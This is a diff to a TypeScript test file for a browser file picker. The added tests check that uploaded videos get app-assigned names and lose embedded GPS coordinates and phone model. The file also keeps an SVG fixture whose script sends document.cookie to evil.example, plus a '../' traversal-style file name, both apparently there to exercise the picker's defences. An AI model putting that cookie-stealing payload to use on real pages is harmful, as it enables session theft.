@@ -1,3 +1,5 @@
+import { readFileSync } from 'node:fs';
+import { resolve } from 'node:path';
 import userEvent from '@testing-library/user-event';
 import { afterEach, describe, expect, it } from 'vitest';
 import { fireEvent } from '../../test/render';
@@ -23,6 +25,10 @@ async function pickFile(source: PictureSource, settings: PickSettings, file: Fil
 }
 
 const MP4_HEAD = new Uint8Array([0, 0, 0, 0x20, ...new TextEncoder().encode('ftypisom'), 0, 0, 2, 0]);
+const box = (type: string, body: string) => new Uint8Array([0, 0, 0, 8 + body.length, ...new TextEncoder().encode(type + body)]);
+/** A whole MP4 without metadata: its type, a movie and the frames. */
+const PLAIN_MP4 = [box('ftyp', 'isom\0\0\x02\0isom'), box('moov', ''), box('mdat', 'frames')];
+const LOCATED_MP4 = readFileSync(resolve(__dirname, '../../../e2e/fixtures/located.mp4'));
 const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.example/?c="+document.cookie)</script></svg>';
 
 describe('the browser picker (a file input)', () => {
@@ -41,11 +47,21 @@ describe('the browser picker (a file input)', () => {
   });
 
   it('a video comes back with its bytes under a name the app gives, not the device\'s', async () => {
-    const file = new File([MP4_HEAD, 'frames'], '../张三 2026-12-30 上海.mp4', { type: 'video/mp4' });
+    const file = new File(PLAIN_MP4, '../张三 2026-12-30 上海.mp4', { type: 'video/mp4' });
     const [picked] = await pickFile('album', VIDEO_SETTINGS, file);
     expect(picked.path).toMatch(/^muli_[0-9a-f]{24}\.mp4$/);
     expect(picked.data).toBe(file);
     expect(fileInput()).toBeNull();
+  });
+
+  it('a video that carries the place and the phone it was taken with comes back without them', async () => {
+    const file = new File([LOCATED_MP4], 'VID_20261230.mp4', { type: 'video/mp4' });
+    const [picked] = await pickFile('album', VIDEO_SETTINGS, file);
+    expect(picked.path).toMatch(/^muli_[0-9a-f]{24}\.mp4$/);
+    const sent = Buffer.from(await picked.data.arrayBuffer());
+    expect(LOCATED_MP4.includes('+39.9042+116.4074/')).toBe(true);
+    for (const text of ['+39.9042+116.4074/', 'Phone Maker', 'Model X1']) expect(sent.includes(text)).toBe(false);
+    expect(picked.data.type).toBe('video/mp4');
   });
 
   it.each([
